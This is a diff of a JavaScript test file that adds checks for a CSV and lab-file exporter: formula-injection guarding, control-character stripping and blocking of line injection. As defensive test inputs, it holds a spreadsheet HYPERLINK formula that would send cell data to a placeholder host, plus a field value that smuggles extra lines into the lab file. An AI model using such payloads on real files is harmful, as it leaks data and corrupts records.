@@ -28,10 +28,26 @@ describe('the spreadsheet file', () => {
     ['Rossi', 'Rossi'],
     ['Rossi, Anna', '"Rossi, Anna"'],
     ['Anna "Nina" Rossi', '"Anna ""Nina"" Rossi"'],
-    ['two\nlines', '"two\nlines"'],
-    ['cr\r', '"cr\r"'],
+    ['two\nlines', 'two lines'],
+    ['cr\r\nlf', 'cr lf'],
+    ['nul\u0000 and C1\u0085', 'nul  and C1 '],
     ['', ''],
   ])('field %j is written %j', (text, written) => expect(csvField(text)).toBe(written));
+
+  // A spreadsheet runs a cell starting with one of these as a formula.
+  it.each([
+    ['=HYPERLINK("http://x/?"&A1,"click")', `"'=HYPERLINK(""http://x/?""&A1,""click"")"`],
+    ['+39 0444', `"'+39 0444"`],
+    ['-2+3', `"'-2+3"`],
+    ['@SUM(A1)', `"'@SUM(A1)"`],
+    ['\t=1+1', `"' =1+1"`],
+    ['\r=1+1', `"' =1+1"`],
+    [' =1+1', `"' =1+1"`],
+    ['\u0001@x', `"' @x"`],
+    ['Rossi = Anna', 'Rossi = Anna'],
+  ])('text cell %j is guarded as %j', (text, written) => expect(csvField(text)).toBe(written));
+
+  it.each(['-5', '-0.4', '12', '52.3', '0'])('number cell %j stays a number', (n) => expect(csvField(n)).toBe(n));
 
   it('writes the header and one row per record, each eye in its own column, CR LF after each row', () => {
     const db = readDatabase(`A!B!C!D|${record('Rossi, Anna')}|${record('Bruno', { 1: '0' }, '1')}`);
@@ -68,6 +84,14 @@ describe('the lab file', () => {
         '',
       ].join('\r\n'),
     );
+  });
+
+  it('keeps one value on one line whatever the stored field holds', () => {
+    const fields = record('Anna', { 3: '18.4\r\nJOB=999\r\nHBOX=99;99', 9: '55\u0000', 8: '5°\n' }).split('!');
+    const text = labFile(fields, 1);
+    expect(lines(text).filter((l) => /^(JOB|HBOX)=/.test(l))).toEqual(['JOB=1', 'HBOX=52.3;52.1']);
+    expect(lines(text)).toContain('DBL=18.4 JOB=999 HBOX=99;99');
+    expect(text.replace(/\r\n/g, '')).not.toMatch(/[\u0000-\u001f]/);
   });
 
   it('leaves out what is unknown instead of writing 0, and never names the customer', () => {
